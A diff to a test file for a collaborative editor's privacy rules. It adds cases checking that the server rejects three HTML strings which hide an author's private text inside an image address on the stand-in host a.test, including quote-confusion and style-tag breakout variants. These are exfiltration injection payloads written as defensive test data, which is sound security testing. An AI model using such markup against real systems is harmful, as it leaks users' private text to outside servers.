@@ -91,6 +91,15 @@ test('private text leaves the server for its author only, and nobody else can lo
   expect((await set(member.token, 1, veiled, 2)).code).toBe(0)
   expect(await read(author.token)).toEqual({ data: secret, y: 2 })
   expect(await set(member.token, 2, '<p>盖掉</p>')).toMatchObject({ code: 50000 })
+  // Nor does a picture's address, or what only looks like its end, carry the words to another server.
+  const hidden = `<s data-author="${author.uid}">*</s>`
+  for (const stolen of [
+    `<img src='https://a.test/?${hidden}'>`,
+    `<b a"><img src='https://a.test/?">${hidden}'>`,
+    `<style><b title="</style><img src='https://a.test/?">${hidden}'>`,
+  ]) {
+    expect(await set(member.token, 2, stolen)).toMatchObject({ code: 50000 })
+  }
   expect((await set(author.token, 2, '<p>不藏了</p>')).code).toBe(0)
 
   // Whoever writes another's mark into a cell marks the text as their own, however it is escaped.
